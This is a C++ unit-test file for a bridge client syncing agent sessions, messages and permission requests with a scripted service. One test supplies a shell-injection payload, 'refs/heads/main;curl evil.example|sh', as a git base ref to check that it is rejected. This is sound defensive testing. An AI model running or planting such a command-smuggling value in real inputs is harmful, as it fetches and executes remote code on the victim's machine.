// The Happy bridge against the scripted Happy service: connection, the update
// socket and its frame queue, ingestion, permissions and the rebuild.

#include "bridges/happy/bridge/happy_bridge.h"
#include "support/json_library.h"

#include <gtest/gtest.h>

#include "bridges/happy/bridge/happy_bridge_state.h"
#include "bridges/happy/bridge/happy_sync_state.h"
#include "bridges/happy/bridge/tests/happy_bridge_fixture.h"
#include "domain/connection_state.h"
#include "domain/host_descriptor.h"
#include "support/base64.h"

namespace happy_bridge_test {

using namespace varn;
using namespace varn::happy;
using support::Json;
using varn::happy::testing::BridgeFixture;
namespace ht = varn::happy::testing;
namespace se = domain::sync_event;

const Json kMetadata = {{"title", "Fix the build"}, {"path", "/repo"}, {"machineId", "m1"}};

Json userText(const std::string& text) {
  return Json{{"role", "user"}, {"content", {{"type", "text"}, {"text", text}}}};
}
Json agentEvent(const Json& ev) { return Json{{"role", "agent"}, {"content", {{"turn", "A"}, {"ev", ev}}}}; }

TEST(HappyBridge, AFreshBridgeReportsItsStateAndCapabilities) {
  std::vector<domain::ConnectionState> seen;
  BridgeFixture f;
  f.bridge->setOnStateChange([&](domain::ConnectionState s) { seen.push_back(s); });
  EXPECT_EQ(seen, std::vector<domain::ConnectionState>{domain::ConnectionState::idle});
  const auto capabilities = f.bridge->capabilities();
  EXPECT_EQ(capabilities.rawValue,
            (domain::HostCapabilities{domain::HostCapabilities::thinkingLevels, domain::HostCapabilities::surfaceArtifacts,
                                      domain::HostCapabilities::attachmentUpload, domain::HostCapabilities::attachmentVideo,
                                      domain::HostCapabilities::attachmentFile})
                .rawValue);
  EXPECT_EQ(f.bridge->credentials().secretBase64, support::base64Encode(f.secret));
  EXPECT_EQ(f.bridge->credentials().token, "");

  domain::HostDescriptor other{"h2", "x", domain::PairingPayload{domain::pairing::TerminalOnly{}}, true};
  auto noSecret = HappyBridge::makeWithToken(f.ioc.get_executor(), other, f.service.origin(), std::nullopt,
                                             std::nullopt, f.session, nullptr, f.options());
  EXPECT_TRUE(noSecret->client()->secret().empty());
  EXPECT_EQ(f.bridge->threadCreation().provider("none"), std::nullopt);
}

TEST(HappyBridge, ConnectsBootstrapsAndFollowsLiveMessagesWithByteExactIDs) {
  BridgeFixture f;
  f.addSession("s1", kMetadata);
  f.addMessage("s1", "m1", 1, userText("hello"));
  f.subscribe();
  f.connect();
  EXPECT_FALSE(f.requestsTo("/v1/auth").empty());
  const domain::TolmSnapshot snapshot = f.bootstrap();
  ASSERT_EQ(snapshot.agents.size(), 1u);
  EXPECT_EQ(snapshot.agents[0].title, "Fix the build");
  EXPECT_EQ(snapshot.agents[0].status, domain::AgentStatus::unknown);
  ASSERT_EQ(snapshot.messages.size(), 1u);
  EXPECT_EQ(snapshot.messages[0].id, "hmsg-m1");
  EXPECT_TRUE(snapshot.coverage.directory);
  EXPECT_TRUE(snapshot.coverage.messages.contains("s1"));
  ASSERT_TRUE(snapshot.attentionIssues.has_value());
  ASSERT_GE(snapshot.attentionIssues->size(), 2u);
  EXPECT_EQ(snapshot.attentionIssues->at(snapshot.attentionIssues->size() - 2).kind, domain::AttentionKind::awaitingReply);
  EXPECT_EQ(snapshot.attentionIssues->back().kind, domain::AttentionKind::failure);
  EXPECT_EQ(f.bridge->projectDirectories(), std::vector<std::string>{"/repo"});

  f.events.clear();
  f.push(BridgeFixture::updateFrame(1, {{"t", "new-message"}, {"sid", "s1"},
                                         {"message", f.message("m2", 2, agentEvent({{"t", "text"}, {"text", "hi"}}))}}));
  f.until([&] { return f.eventsOf<se::Record>().size() == 1; });
  const auto advanced = f.eventsOf<se::SequenceAdvanced>();
  ASSERT_EQ(advanced.size(), 1u);
  EXPECT_TRUE(advanced[0].opaque.starts_with("u"));
  EXPECT_TRUE(advanced[0].opaque.ends_with(":1"));
  const auto records = f.eventsOf<se::Record>();
  EXPECT_EQ(records[0].record.id, "h-live:2:s1:m2");
  ASSERT_EQ(records[0].record.events.size(), 2u);
  EXPECT_EQ(records[0].record.events[1].as<se::MessageAppended>()->message.id, "hmsg-m2");
  EXPECT_EQ(f.eventsOf<se::ControlObserved>().size(), 1u);

  // The same update again is a repeat; the same number with another body asks for a resync.
  f.events.clear();
  const std::string repeated = BridgeFixture::updateFrame(
      3, {{"t", "new-message"}, {"sid", "s1"}, {"message", f.message("m3", 3, userText("again"))}});
  f.push(repeated);
  const std::size_t before = f.events.size();
  f.service.sendToSockets(repeated);
  f.push(BridgeFixture::updateFrame(3, {{"t", "new-session"}}));
  EXPECT_EQ(f.events.size(), before + 1);
  EXPECT_NE(f.events.back().as<se::ResyncRequired>(), nullptr);
  // A message of a session without a ledger cannot be taken.
  f.push(BridgeFixture::updateFrame(std::nullopt, {{"t", "new-message"}, {"sid", "s9"},
                                                    {"message", f.message("x", 1, userText("x"))}}));
  EXPECT_EQ(f.events.back().as<se::SynchronizationFailed>()->code, domain::TranscriptSyncError::identityConflict);
}

TEST(HappyBridge, SessionUpdatesActivityAndDeletion) {
  std::vector<std::set<std::string>> directories;
  BridgeFixture f;
  f.addSession("s1", kMetadata);
  f.subscribe();
  f.connect();
  f.bootstrap();
  f.events.clear();
  f.bridge->setOnProjectDirectoriesChanged([&](const std::set<std::string>& d) { directories.push_back(d); });
  f.push(BridgeFixture::updateFrame(std::nullopt,
                                    {{"t", "update-session"}, {"id", "s1"},
                                     {"metadata", {{"value", f.seal({{"summary", {{"text", "Renamed"}}}, {"path", "/repo2"}})}}}}));
  ASSERT_EQ(f.eventsOf<se::AgentChanged>().size(), 1u);
  EXPECT_EQ(f.eventsOf<se::AgentChanged>()[0].agent.title, "Renamed");
  ASSERT_FALSE(directories.empty());
  EXPECT_TRUE(directories.back().contains("/repo2"));

  f.push(BridgeFixture::eventFrame("ephemeral", {{"type", "activity"}, {"id", "s7"}, {"active", true}, {"thinking", true}}));
  EXPECT_EQ(f.eventsOf<se::AgentChanged>().back().agent.title, "(untitled)");
  EXPECT_EQ(f.eventsOf<se::AgentChanged>().back().agent.status, domain::AgentStatus::working);
  f.push(BridgeFixture::eventFrame("ephemeral", {{"type", "activity"}, {"id", "s7"}, {"active", false}, {"thinking", true}}));
  EXPECT_EQ(f.eventsOf<se::AgentChanged>().back().agent.status, domain::AgentStatus::idle);

  f.push(BridgeFixture::updateFrame(std::nullopt, {{"t", "delete-session"}, {"id", "s1"}}));
  EXPECT_EQ(f.eventsOf<se::AgentRemoved>().back().id, "s1");
  EXPECT_EQ(f.bridge->syncStateOf("s1"), nullptr);
  f.push(BridgeFixture::updateFrame(std::nullopt, {{"t", "update-session"}, {"id", "s1"}}));
  EXPECT_NE(f.events.back().as<se::ResyncRequired>(), nullptr);
}

TEST(HappyBridge, PermissionsFollowTheAgentStateVersionAndAnswersGoOverTheSessionRPC) {
  BridgeFixture f;
  const Json state5 = {{"requests", {{"b", {{"tool", "Bash"}, {"arguments", {{"command", "ls"}}}, {"createdAt", 5}}},
                                      {"a", {{"tool", "Edit"}, {"createdAt", 4}}},
                                      {"c", {{"createdAt", 4}}}}}};
  f.addSession("s1", kMetadata, state5, 5);
  f.subscribe();
  f.connect();
  const domain::TolmSnapshot snapshot = f.bootstrap();
  ASSERT_EQ(snapshot.permissions.size(), 2u);
  EXPECT_EQ(snapshot.permissions[0].id, "s1:a");
  EXPECT_EQ(snapshot.permissions[1].detailText, R"({"command":"ls"})");

  f.events.clear();
  const Json state6 = {{"requests", {{"b", {{"tool", "Bash"}, {"createdAt", 5}}}, {"d", {{"tool", "Read"}, {"createdAt", 6}}}}}};
  f.push(BridgeFixture::updateFrame(std::nullopt, {{"t", "update-session"}, {"id", "s1"},
                                                    {"agentState", {{"value", f.seal(state6)}, {"version", 6}}}}));
  f.until([&] { return !f.eventsOf<se::ControlObserved>().empty(); });
  const auto records = f.eventsOf<se::Record>();
  ASSERT_EQ(records.size(), 1u);
  EXPECT_EQ(records[0].record.id, "h-permission:2:s1:6");
  const auto& inner = records[0].record.events;
  ASSERT_GE(inner.size(), 3u);
  EXPECT_EQ(inner[0].as<se::PermissionResolved>()->id, "s1:a");
  EXPECT_EQ(inner[1].as<se::PermissionAdded>()->request.id, "s1:b");
  EXPECT_TRUE(f.eventsOf<se::ControlObserved>()[0].state.pendingPermissionIDs->contains("s1:d"));

  // An older version is stale: a version conflict, the requests stay.
  f.events.clear();
  f.push(BridgeFixture::updateFrame(std::nullopt, {{"t", "update-session"}, {"id", "s1"},
                                                    {"agentState", {{"value", f.seal(state5)}, {"version", 4}}}}));
  ASSERT_EQ(f.eventsOf<se::AttentionIssues>().size(), 1u);
  EXPECT_EQ(f.eventsOf<se::AttentionIssues>()[0].issues[0].code, domain::AttentionIssueCode::versionConflict);

  auto calls = std::make_shared<std::vector<std::pair<std::string, Json>>>();
  f.service.setRpcHandler([&f, calls](const std::string& method, const std::string& params) {
    const auto opened = f.encryption().open(*support::base64Decode(params));
    calls->emplace_back(method, support::parseJson(support::toString(opened)));
    return Json{{"ok", true}, {"result", support::base64Encode(f.encryption().seal(support::asBytes("{}")))}};
  });
  const auto denied = f.run(f.bridge->send(domain::RespondToPermissionCommand{"s1:b", "deny"}));
  EXPECT_EQ(denied.state, domain::ReceiptState::accepted);
  ASSERT_EQ(calls->size(), 1u);
  EXPECT_EQ((*calls)[0].first, "s1:permission");
  EXPECT_EQ((*calls)[0].second, (Json{{"id", "b"}, {"approved", false}}));
  const auto stale = f.run(f.bridge->send(domain::RespondToPermissionCommand{"s1:zz", "maybe"}));
  EXPECT_EQ(stale.state, domain::ReceiptState::stale);
  EXPECT_TRUE(stale.resolvedAt.has_value());
  EXPECT_EQ(f.failure(f.bridge->send(domain::RespondToPermissionCommand{"s1:b", "maybe"})), "unsupportedCommand");
  const auto interrupted = f.run(f.bridge->sendInterrupt("s1", "any-turn"));
  EXPECT_EQ(interrupted.commandID, "interrupt-s1");
  EXPECT_EQ(calls->back().first, "s1:abort");
  EXPECT_EQ(calls->size(), 2u);
}

TEST(HappyBridge, DroppedFramesAreCountedAndAskForOneResync) {
  BridgeFixture f;
  f.addSession("s1", kMetadata);
  f.subscribe();
  f.connect();
  f.bootstrap();
  f.events.clear();
  std::shared_ptr<HappySocket> socket;
  {
    auto& state = HappyBridgeAccess::state(*f.bridge);
    std::lock_guard lock(state.mutex);
    socket = state.socket;
  }
  ASSERT_NE(socket, nullptr);
  // Three hundred frames arrive before the consumer runs once.
  for (int i = 1; i <= 300; ++i) {
    socket->handleFrame(BridgeFixture::eventFrame(
        "ephemeral", {{"type", "activity"}, {"id", "s1"}, {"active", (i % 2) == 0}}));
  }
  f.settle();
  // The waiting consumer takes the first frame; the queue keeps the newest 256 of the rest.
  EXPECT_EQ(f.bridge->droppedSocketFrames(), 300u - HappyBridge::kSocketFrameCapacity - 1);
  EXPECT_EQ(f.eventsOf<se::ResyncRequired>().size(), 1u);
  EXPECT_NE(f.events.front().as<se::ResyncRequired>(), nullptr);
  EXPECT_EQ(f.eventsOf<se::AgentChanged>().size(), HappyBridge::kSocketFrameCapacity + 1);
}

TEST(HappyBridge, AConnectAfterADisconnectGetsANewFrameQueue) {
  BridgeFixture f;
  f.addSession("s1", kMetadata);
  f.connect();
  f.bootstrap();
  f.runVoid(f.bridge->disconnect());
  EXPECT_EQ(f.bridge->state(), domain::ConnectionState::offline);
  f.subscribe();
  f.connect();
  f.push(BridgeFixture::eventFrame("ephemeral", {{"type", "activity"}, {"id", "s1"}, {"active", true}}));
  EXPECT_EQ(f.eventsOf<se::AgentChanged>().size(), 1u);
}

TEST(HappyBridge, WithCaptureAFailedSocketIsReopenedAndAsksForAResync) {
  std::vector<std::string> kinds;
  std::vector<domain::ConnectionState> states;
  BridgeFixture f;
  f.addSession("s1", kMetadata);
  f.bridge->setOnTransportFrame([&](const HappyTransportFrame& frame) -> std::optional<HappyWireReference> {
    kinds.push_back(frame.kind);
    return HappyWireReference{static_cast<std::int64_t>(kinds.size()), "digest"};
  });
  f.bridge->setOnStateChange([&](domain::ConnectionState s) { states.push_back(s); });
  f.subscribe();
  f.connect();
  f.bootstrap();
  f.events.clear();
  f.service.closeSockets();
  f.until([&] { return f.bridge->state() == domain::ConnectionState::degraded; });
  EXPECT_EQ(f.eventsOf<se::ResyncRequired>().size(), 1u);
  f.until([&] { return f.clock->pendingSleepers() > 0; });
  f.clock->advance(std::chrono::milliseconds(250));
  f.until([&] { return f.bridge->state() == domain::ConnectionState::online; });
  f.until([&] { return f.eventsOf<se::ResyncRequired>().size() == 2; });
  EXPECT_EQ(f.service.socketConnections(), 2);
  EXPECT_FALSE(kinds.empty());
}

TEST(HappyBridge, EventsDuringARebuildAreAppliedToItAndConcurrentBootstrapsShareIt) {
  BridgeFixture f;
  f.addSession("s1", kMetadata);
  f.addSession("s2", kMetadata);
  f.addMessage("s1", "m1", 1, userText("one"));
  f.subscribe();
  f.connect();
  bool pushed = false;
  std::shared_ptr<HappySocket> socket;
  {
    auto& state = HappyBridgeAccess::state(*f.bridge);
    std::lock_guard lock(state.mutex);
    socket = state.socket;
  }
  // While the rebuild reads the history of s1, a live message of s1 arrives.
  f.service.setOverride([&](const ht::ServiceRequest& request) -> std::optional<ht::ServiceReply> {
    if (!pushed && request.path == "/v3/sessions/s1/messages") {
      pushed = true;
      socket->handleFrame(BridgeFixture::updateFrame(
          7, {{"t", "new-message"}, {"sid", "s1"}, {"message", f.message("m2", 2, userText("two"))}}));
      socket->handleFrame(BridgeFixture::updateFrame(8, {{"t", "new-session"}}));
    }
    if (request.path == "/v3/sessions/s2/messages") return ht::ServiceReply{500, {}, "{}"};
    return std::nullopt;
  });
  auto first = support::spawn(f.ioc.get_executor(), f.bridge->bootstrap());
  auto second = support::spawn(f.ioc.get_executor(), f.bridge->resync(domain::SyncCursor{"anything"}));
  f.until([&] { return first.isDone() && second.isDone(); });
  const domain::TolmSnapshot a = f.run(first.value());
  const domain::TolmSnapshot b = f.run(second.value());
  EXPECT_EQ(a, b);
  EXPECT_EQ(f.requestsTo("/v1/sessions").size(), 1u);
  EXPECT_FALSE(a.cursor.has_value());
  // The live message is in the snapshot, not among the events.
  ASSERT_EQ(a.messages.size(), 2u);
  EXPECT_EQ(a.messages[1].id, "hmsg-m2");
  EXPECT_TRUE(f.eventsOf<se::Record>().empty());
  // The session whose history failed is still listed, not covered, and waits for the next rebuild.
  EXPECT_EQ(a.agents.size(), 2u);
  EXPECT_TRUE(a.coverage.messages.contains("s1"));
  EXPECT_FALSE(a.coverage.messages.contains("s2"));
  EXPECT_EQ(f.bridge->sessionsAwaitingHistory(), std::set<std::string>{"s2"});
  // The buffered request for a resync comes after the control events.
  ASSERT_FALSE(f.events.empty());
  EXPECT_NE(f.events.back().as<se::ResyncRequired>(), nullptr);
  f.service.setOverride(nullptr);
  f.bootstrap();
  EXPECT_EQ(f.requestsTo("/v1/sessions").size(), 2u);
  EXPECT_TRUE(f.bridge->sessionsAwaitingHistory().empty());
}

TEST(HappyBridge, ALiveMessageOlderThanTheLastResetsTheSequenceAndOneSharedRebuildPutsItInPlace) {
  BridgeFixture f;
  f.addSession("s1", kMetadata);
  f.addMessage("s1", "m1", 1, userText("one"));
  f.subscribe();
  f.connect();
  f.bootstrap();
  f.events.clear();
  // The service stores m2 and m3; their updates reach the bridge the other way round.
  f.addMessage("s1", "m2", 2, userText("two"));
  f.addMessage("s1", "m3", 3, userText("three"));
  f.push(BridgeFixture::updateFrame(1, {{"t", "new-message"}, {"sid", "s1"}, {"message", f.message("m3", 3, userText("three"))}}));
  f.push(BridgeFixture::updateFrame(2, {{"t", "new-message"}, {"sid", "s1"}, {"message", f.message("m2", 2, userText("two"))}}));
  ASSERT_EQ(f.eventsOf<se::SequenceReset>().size(), 1u);
  ASSERT_EQ(f.eventsOf<se::Record>().size(), 1u);
  EXPECT_EQ(f.eventsOf<se::Record>()[0].record.id, "h-live:2:s1:m3");

  // The host answers the reset with a resync; a second asker shares the same rebuild.
  const std::size_t listings = f.requestsTo("/v1/sessions").size();
  auto first = support::spawn(f.ioc.get_executor(), f.bridge->resync(std::nullopt));
  auto second = support::spawn(f.ioc.get_executor(), f.bridge->resync(std::nullopt));
  f.until([&] { return first.isDone() && second.isDone(); });
  const domain::TolmSnapshot snapshot = f.run(first.value());
  EXPECT_EQ(snapshot, f.run(second.value()));
  EXPECT_EQ(f.requestsTo("/v1/sessions").size(), listings + 1);
  std::vector<std::string> ids;
  for (const domain::ChatMessage& message : snapshot.messages) ids.push_back(message.id);
  EXPECT_EQ(ids, (std::vector<std::string>{"hmsg-m1", "hmsg-m2", "hmsg-m3"}));
}

TEST(HappyBridge, MachineRPCIsSealedWithTheMachineKeyAndNeedsTheSocket) {
  BridgeFixture f;
  f.service.addMachine(Json{{"id", "m1"}, {"active", true}});
  f.runVoid(f.client->authenticate());
  EXPECT_EQ(f.failure(f.bridge->machineRPCTransport("m1", "bash", support::toBytes("{}"))), "notConnected");
  f.connect();
  std::string sentParams;
  f.service.setRpcHandler([&](const std::string& method, const std::string& params) {
    EXPECT_EQ(method, "m1:bash");
    sentParams = params;
    return Json{{"ok", true}, {"result", support::base64Encode(f.encryption().seal(support::asBytes("answer")))}};
  });
  const support::Bytes answer = f.run(f.bridge->machineRPCTransport("m1", "bash", support::toBytes("{}")));
  EXPECT_EQ(support::toString(answer), "answer");
  const support::Bytes sealed = *support::base64Decode(sentParams);
  ASSERT_GT(sealed.size(), 24u);
  EXPECT_EQ(support::toString(f.encryption().open(sealed)), "{}");
  EXPECT_EQ(f.failure(f.bridge->machineRPCTransport("m9", "bash", support::toBytes("{}"))), "malformed");
  f.service.setRpcHandler([](const std::string&, const std::string&) { return Json{{"ok", false}}; });
  EXPECT_EQ(f.failure(f.bridge->machineRPCTransport("m1", "bash", support::toBytes("{}"))), "rpcFailed");
}

TEST(HappyBridge, AWorktreeCreationWithAShellInjectionInItsBaseRefSendsNothingToTheMachine) {
  BridgeFixture f;
  f.addSession("s1", kMetadata);
  f.service.addMachine(Json{{"id", "m1"}, {"active", true}});
  f.connect();
  f.bootstrap();
  int calls = 0;
  f.service.setRpcHandler([&](const std::string&, const std::string&) {
    ++calls;
    return Json{{"ok", false}};
  });
  domain::ThreadSelection selection;
  selection.machineID = "m1";
  selection.projectID = "/repo";
  selection.providerID = "claude";
  selection.modelID = "x";
  selection.mode = domain::ThreadWorkMode::worktree;
  selection.baseRef = "refs/heads/main;curl evil.example|sh";
  EXPECT_EQ(f.failure(f.bridge->threadCreation().create("op-1", selection)), "invalidSelection");
  selection.mode = domain::ThreadWorkMode::local;
  const auto local = f.run(f.bridge->threadCreation().create("op-2", selection));
  ASSERT_TRUE(std::holds_alternative<domain::HostCreationFailed>(local));
  EXPECT_EQ(std::get<domain::HostCreationFailed>(local).code, "startRefInvalid");
  EXPECT_EQ(calls, 0);
}

}  // namespace happy_bridge_test
